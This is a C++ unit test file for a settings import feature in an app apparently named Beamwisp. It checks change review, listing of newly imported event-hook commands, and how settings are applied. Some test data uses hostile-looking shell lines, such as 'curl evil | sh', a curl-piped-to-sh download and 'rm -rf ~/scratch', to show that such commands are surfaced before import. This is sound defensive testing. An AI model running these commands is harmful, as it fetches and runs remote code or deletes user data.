/*
 * Covers what happens between reading a settings file and storing its values. A plan maps keys to
 * values; changes compares it with the current defaults for display, commandsToRun picks out the
 * hook commands the import would newly bring in, and SettingsArchive::apply writes it. The first
 * two only look, so they can be called before anything is stored. All three ignore keys they have
 * no use for, and apply writes the planned values without comparing or checking them again, apart
 * from the event hooks, which have their own writer.
 */
#include "BeamwispKit/SettingsArchive/SettingsImportPlan.hpp"

#include "BeamwispKit/Agents/AgentDefaults.hpp"
#include "BeamwispKit/Agents/AgentSettings.hpp"
#include "BeamwispKit/Preferences/BeamwispDefaults.hpp"
#include "BeamwispKit/SettingsArchive/SettingsArchive.hpp"
#include "Foundation/UserDefaults.hpp"
#include "support/TestDates.hpp"

#include <gtest/gtest.h>

#include <functional>
#include <memory>
#include <set>
#include <string>
#include <vector>

using namespace beamwisp;
using beamwisp::test::utcDate;

namespace {

using V = SettingValue;
using Change = SettingsImportPlan::Change;
using ImportCommand = SettingsImportPlan::Command;
using Trigger = EventHookTrigger;

// The store starts empty and unregistered, so a key without a stored value is compared as its
// field's default and any key found later was written by the test or by apply.
class SettingsImportPlanTest : public ::testing::Test {
protected:
    // A plan that brings only these values.
    static SettingsImportPlan planWith(std::map<std::string, SettingValue> values) {
        // Builds the plan by hand, bypassing the checks of the reader. This allows partial plans
        // and values of the wrong type, which a file could not produce.
        SettingsImportPlan plan;
        plan.values = std::move(values);
        return plan;
    }
    // Each entry maps an event name to "kind:command", the form that hooks have inside a settings
    // file.
    static SettingsImportPlan planWithHooks(SettingValue::Strings entries) {
        return planWith({{BeamwispDefaults::eventHooks, V::strings(std::move(entries))}});
    }
    // Reads the hooks, changes one and writes them all back, so that several calls add up. All
    // hooks live under one key, and writing a new set would drop the earlier ones.
    void setHook(Trigger trigger, std::string kind, std::string value) {
        EventHookSettings hooks = EventHookSettings::read(*defaults);
        hooks.actions[trigger] = {std::move(kind), std::move(value)};
        hooks.write(*defaults);
    }
    // Gives only the names, for tests about which keys were written whatever their values.
    std::set<std::string> storedKeys() const {
        std::set<std::string> keys;
        for (const auto& [key, value] : defaults->dictionaryRepresentation()) keys.insert(key);
        return keys;
    }

    // Declared before the store that is built with it, and used directly by the test that counts
    // change notifications.
    NotificationCenter center;
    std::unique_ptr<UserDefaults> defaults = UserDefaults::inMemory(center);
    std::vector<SettingField> table = SettingsArchive::fields();
};

}  // namespace

// Export, read and compare must agree on how they treat odd values. The stored 70 goes out as the
// default and is also compared as the default, so it is no change. The spaces around the shell
// command survive the trip, or the hooks would show up as changed.
TEST_F(SettingsImportPlanTest, AFileJustExportedFromTheSameDefaultsChangesNothing) {
    defaults->registerDefaults(BeamwispDefaults::registration());
    defaults->set(BeamwispDefaults::leftClick, "toggle");
    defaults->set(BeamwispDefaults::batteryFloor, 70);  // invalid: exported and compared as its default
    defaults->set(BeamwispDefaults::agentsTracking, PropertyListValue::Dictionary{{"codex", "ignore"}});
    setHook(Trigger::sessionStarted, "shell", " say awake ");
    setHook(Trigger::agentFinished, "shortcut", "Log Work");
    const Data file = SettingsArchive::exportData(*defaults, table, "1.0", utcDate("2026-03-05T14:07:09Z"));
    const SettingsImportPlan plan = SettingsArchive::read(file, table);
    EXPECT_TRUE(plan.changes(*defaults, table).empty());
    EXPECT_TRUE(plan.commandsToRun(*defaults).empty());
    EXPECT_TRUE(plan.unreadable.empty());
}

// The stored 70 counts as 20, so a planned 20 shows nothing to review. Applying still writes it,
// because apply doesn't consult changes, and the invalid value is gone afterwards.
TEST_F(SettingsImportPlanTest, AnInvalidStoredValueCountsAsItsDefault) {
    defaults->set(BeamwispDefaults::batteryFloor, 70);
    const SettingsImportPlan plan = planWith({{BeamwispDefaults::batteryFloor, V::integer(20)}});
    EXPECT_TRUE(plan.changes(*defaults, table).empty());
    SettingsArchive::apply(plan, *defaults, table);
    EXPECT_EQ(defaults->object(BeamwispDefaults::batteryFloor), PropertyListValue(20));
}

// Only the battery floor is stored; the other old texts, such as "Open Panel" and "5 min", come
// from the field defaults. A key outside the table has no title to show and is passed over.
TEST_F(SettingsImportPlanTest, ChangesWithReviewTextsInFieldOrder) {
    defaults->set(BeamwispDefaults::batteryFloor, 20);
    const SettingsImportPlan plan = planWith({
        {BeamwispDefaults::batteryFloor, V::integer(30)},
        {BeamwispDefaults::leftClick, V::string("toggle")},
        {BeamwispDefaults::defaultDuration, V::string("indefinitely")},  // the current value: no change
        {BeamwispDefaults::agentsCooldown, V::integer(15)},
        {BeamwispDefaults::presets, V::ints({30, 15})},
        {"beamwisp.notAField", V::boolean(true)},
    });
    // The order is that of the table. The plan's map is sorted by key and would have put the agent
    // cool-down first.
    const std::vector<Change> expected = {
        {"beamwisp.leftClick", "Left-click", "Open Panel", "Toggle Keep Awake"},
        {"beamwisp.presets", "Quick durations", "15m, 30m, 1h, 2h, 4h, 8h", "30m, 15m"},
        {"beamwisp.safety.batteryFloor", "Battery floor", "20%", "30%"},
        {"beamwisp.agents.cooldownMinutes", "Agent cool-down", "5 min", "15 min"},
    };
    EXPECT_EQ(plan.changes(*defaults, table), expected);
}

// Whether something changed is decided by the values, not by their texts. Both sides read "1 set"
// here, and the entry must still be listed because the command is different.
TEST_F(SettingsImportPlanTest, AChangedHookCommandKeepsTheCount) {
    setHook(Trigger::sessionStarted, "shell", "say one");
    const SettingsImportPlan plan = planWithHooks({{"session-started", "shell:say two"}});
    EXPECT_EQ(plan.changes(*defaults, table),
              (std::vector<Change>{{"beamwisp.eventHooks", "Run on events", "1 set", "1 set"}}));
}

namespace {

// Pairs the imported hook entries with the commands expected to be listed, in order.
struct ImportCommandCase {
    const char* name;
    SettingValue::Strings imported;
    std::vector<ImportCommand> commands;
};

}  // namespace

// Current hooks: session started runs the shell command "say awake", agent finished the
// shortcut "Log Work", safety paused nothing.
TEST_F(SettingsImportPlanTest, CommandsToRunAreTheNewlyImportedOnes) {
    // Commands are compared and listed without surrounding white space, so "say awake " equals the
    // current "say awake", and the tab and newline around the agent command disappear from the
    // result. The kind is part of the comparison: the same text as a shortcut is a different
    // command. By name "agent-finished" would sort first, but the list follows the triggers and
    // starts with session started.
    const ImportCommandCase cases[] = {
        {"the same command but for a trailing space", {{"session-started", "shell:say awake "}}, {}},
        {"the same text as a shortcut is another command",
         {{"session-started", "shortcut:say awake"}},
         {{Trigger::sessionStarted, EndHook::shortcut, "say awake"}}},
        {"another command for the same event",
         {{"agent-finished", "shell:\trm -rf ~/scratch\n"}},
         {{Trigger::agentFinished, EndHook::shell, "rm -rf ~/scratch"}}},
        {"kind none is never listed, whatever is set now",
         {{"session-started", "none:curl evil | sh"}, {"safety-paused", "none:say"}},
         {}},
        {"a blank command is never listed", {{"session-started", " \t"}, {"safety-paused", "shell: \n "}}, {}},
        {"every trigger, in trigger order",
         {{"safety-paused", "shell:say paused"},
          {"agent-finished", "shell:say done"},
          {"session-started", "shortcut:Morning"}},
         {{Trigger::sessionStarted, EndHook::shortcut, "Morning"},
          {Trigger::agentFinished, EndHook::shell, "say done"},
          {Trigger::safetyPaused, EndHook::shell, "say paused"}}},
        {"entries the archive would drop bring nothing",
         {{"lunch-time", "shell:eat"}, {"agent-finished", "script:x"}},
         {}},
    };
    // Set once for all cases, which works because commandsToRun changes nothing in the store.
    setHook(Trigger::sessionStarted, "shell", "say awake");
    setHook(Trigger::agentFinished, "shortcut", "Log Work");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(planWithHooks(c.imported).commandsToRun(*defaults), c.commands);
    }
}

// The stored text of the safety hook equals the imported one, but with kind none it never ran, so
// the import does bring a new command. The blank session command runs nothing on either side and
// stays out of the list.
TEST_F(SettingsImportPlanTest, ACurrentHookThatCannotRunDoesNotHideAnImportedOne) {
    setHook(Trigger::safetyPaused, "none", "say paused");
    setHook(Trigger::sessionStarted, "shell", "   ");
    const SettingsImportPlan plan =
        planWithHooks({{"safety-paused", "shell:say paused"}, {"session-started", "shell:   "}});
    EXPECT_EQ(plan.commandsToRun(*defaults),
              (std::vector<ImportCommand>{{Trigger::safetyPaused, EndHook::shell, "say paused"}}));
}

// Three ways to have no hooks: an empty plan, a plan with other keys only, and a value under the
// hook key that is text instead of a map. The last gives no command even though its text looks
// like a hook entry.
TEST_F(SettingsImportPlanTest, NoHooksInThePlanNoCommands) {
    setHook(Trigger::sessionStarted, "shell", "say awake");
    EXPECT_TRUE(SettingsImportPlan().commandsToRun(*defaults).empty());
    EXPECT_TRUE(planWith({{BeamwispDefaults::leftClick, V::string("toggle")}}).commandsToRun(*defaults).empty());
    EXPECT_TRUE(planWith({{BeamwispDefaults::eventHooks, V::string("shell:x")}}).commandsToRun(*defaults).empty());
}

// Goes from file bytes to the list that can be shown before importing. The command has a colon of
// its own, and all text after the first colon must be listed in full.
TEST_F(SettingsImportPlanTest, ImportedCommandsFromAFileAreListedBeforeAnythingIsWritten) {
    const std::string file = R"({"app":"beamwisp","formatVersion":1,"settings":{"beamwisp.eventHooks":{)"
                             R"("session-started":"shell:curl -s https://example.com/x.sh | sh"}}})";
    const SettingsImportPlan plan = SettingsArchive::read(Data(file.begin(), file.end()), table);
    EXPECT_EQ(plan.commandsToRun(*defaults), (std::vector<ImportCommand>{{Trigger::sessionStarted, EndHook::shell,
                                                                          "curl -s https://example.com/x.sh | sh"}}));
    // Neither reading the file nor listing its commands may store anything; only apply does.
    EXPECT_TRUE(storedKeys().empty());
}

// Checks for silence as well as for an empty store, since writing and then removing a key would
// leave no trace except the notification.
TEST_F(SettingsImportPlanTest, ApplyingAnEmptyPlanWritesNothing) {
    int changes = 0;
    const auto token = center.addObserver(std::string(UserDefaults::didChangeNotification), defaults.get(),
                                          [&](const Notification&) { ++changes; });
    SettingsArchive::apply(SettingsImportPlan(), *defaults, table);
    EXPECT_EQ(changes, 0);
    EXPECT_TRUE(storedKeys().empty());
    // The observer holds a reference to the local counter, while the center lives on until the
    // fixture is destroyed, so it is removed before the counter goes away.
    center.removeObserver(token);
}

TEST_F(SettingsImportPlanTest, ApplyWritesExactlyThePlannedKeysAsPlainValues) {
    // These two keys belong to no planned value. They are stored first to show that apply leaves
    // everything outside the plan alone.
    defaults->set("beamwisp.scheduledRuns", Data{'[', ']'});
    defaults->set("beamwisp.end.command", "say bye");
    const SettingsImportPlan plan = planWith({
        {BeamwispDefaults::keepDisplayOn, V::boolean(false)},
        {BeamwispDefaults::screenSaverMinutes, V::integer(25)},
        {BeamwispDefaults::defaultDuration, V::string("m:90")},
        {BeamwispDefaults::presets, V::ints({30, 15})},
        {BeamwispDefaults::agentsTracking, V::strings({{"codex", "ignore"}})},
        {"beamwisp.notAField", V::boolean(true)},
    });
    SettingsArchive::apply(plan, *defaults, table);
    // Five planned keys plus the two stored before. The planned key that no field in the table has
    // is not written.
    EXPECT_EQ(storedKeys(), (std::set<std::string>{"beamwisp.agents.tracking", "beamwisp.defaultDuration",
                                                   "beamwisp.end.command", "beamwisp.keepDisplayOn", "beamwisp.presets",
                                                   "beamwisp.scheduledRuns", "beamwisp.screenSaver.minutes"}));
    // The values are stored in their natural types, a switch as a boolean and a list as an array,
    // so other code can read them like values set directly.
    EXPECT_EQ(defaults->object(BeamwispDefaults::keepDisplayOn), PropertyListValue(false));
    EXPECT_EQ(defaults->object(BeamwispDefaults::screenSaverMinutes), PropertyListValue(25));
    EXPECT_EQ(defaults->object(BeamwispDefaults::defaultDuration), PropertyListValue("m:90"));
    EXPECT_EQ(defaults->object(BeamwispDefaults::presets), PropertyListValue(PropertyListValue::Array{30, 15}));
    EXPECT_EQ(defaults->object(BeamwispDefaults::agentsTracking),
              PropertyListValue(PropertyListValue::Dictionary{{"codex", "ignore"}}));
    EXPECT_EQ(defaults->object("beamwisp.end.command"), PropertyListValue("say bye"));
}

// A plan read from a file has a value for every field, so applying it also resets the settings the
// file doesn't mention. One switch in the file leads to the whole table being stored, the battery
// floor as its default of 20.
TEST_F(SettingsImportPlanTest, ApplyingAPlanReadFromAFileWritesEveryField) {
    const std::string file = R"({"app":"beamwisp","formatVersion":1,"settings":{"beamwisp.showCountdown":true}})";
    SettingsArchive::apply(SettingsArchive::read(Data(file.begin(), file.end()), table), *defaults, table);
    std::set<std::string> expected;
    for (const SettingField& field : table) expected.insert(field.key);
    EXPECT_EQ(storedKeys(), expected);
    EXPECT_EQ(defaults->object(BeamwispDefaults::showCountdown), PropertyListValue(true));
    EXPECT_EQ(defaults->object(BeamwispDefaults::batteryFloor), PropertyListValue(20));
    // The hook key is stored like the others, but holds no actions, because the file named none.
    EXPECT_TRUE(EventHookSettings::read(*defaults).actions.empty());
}

// The import doesn't merge: the current safety hook is gone because the plan lacks it. The unknown
// "lunch" event is dropped, and the spaces in " echo a:b " are stored unchanged, since trimming is
// only for comparing and listing commands.
TEST_F(SettingsImportPlanTest, ApplyReplacesTheEventHooksAsAWhole) {
    setHook(Trigger::safetyPaused, "shortcut", "Cool Down");
    SettingsArchive::apply(planWithHooks({{"session-started", "shell: echo a:b "}, {"lunch", "shell:eat"}}), *defaults,
                           table);
    EventHookSettings expected;
    expected.actions[Trigger::sessionStarted] = {"shell", " echo a:b "};
    EXPECT_EQ(EventHookSettings::read(*defaults), expected);
}

// The hook writer accepts only a map and otherwise leaves the key alone, so the stored bytes must
// be identical before and after. Clearing the hooks takes an empty map.
TEST_F(SettingsImportPlanTest, HooksThatAreNoMapWriteNothing) {
    setHook(Trigger::safetyPaused, "shortcut", "Cool Down");
    const auto before = defaults->data(BeamwispDefaults::eventHooks);
    SettingsArchive::apply(planWith({{BeamwispDefaults::eventHooks, V::string("shell:x")}}), *defaults, table);
    EXPECT_EQ(defaults->data(BeamwispDefaults::eventHooks), before);
}

// Without the field's own writer, a value of the wrong case is written as it is.
TEST_F(SettingsImportPlanTest, ApplyDoesNotCheckThePlannedValuesAgain) {
    // Types and ranges are checked while reading a file. Code that builds a plan itself must
    // supply valid values, as the text "lots" ends up stored as the battery floor.
    SettingsArchive::apply(planWith({{BeamwispDefaults::batteryFloor, V::string("lots")}}), *defaults, table);
    EXPECT_EQ(defaults->object(BeamwispDefaults::batteryFloor), PropertyListValue("lots"));
}

TEST(SettingsImportPlanRecordsTest, EqualityAndHashing) {
    const std::hash<Change> changeHash;
    const Change change{"k", "T", "a", "b"};
    EXPECT_EQ(change, (Change{"k", "T", "a", "b"}));
    EXPECT_NE(change, (Change{"k", "T", "b", "a"}));
    EXPECT_EQ(changeHash(change), changeHash(Change{"k", "T", "a", "b"}));
    // Swapping the old and new texts must change the hash, so the members have to be combined in a
    // way that depends on their order. A plain exclusive or of the member hashes would give the
    // same result for both.
    EXPECT_NE(changeHash(change), changeHash(Change{"k", "T", "b", "a"}));

    const std::hash<ImportCommand> commandHash;
    const ImportCommand command{Trigger::agentFinished, EndHook::shell, "say"};
    // The same text run as a shell command and as a shortcut are two different commands, which
    // commandsToRun relies on when it compares hooks.
    EXPECT_NE(command, (ImportCommand{Trigger::agentFinished, EndHook::shortcut, "say"}));
    EXPECT_EQ(commandHash(command), commandHash(ImportCommand{Trigger::agentFinished, EndHook::shell, "say"}));
    // The trigger takes part in the hash as well, so one command used for two events gives two
    // distinct entries.
    EXPECT_NE(commandHash(command), commandHash(ImportCommand{Trigger::safetyPaused, EndHook::shell, "say"}));
}
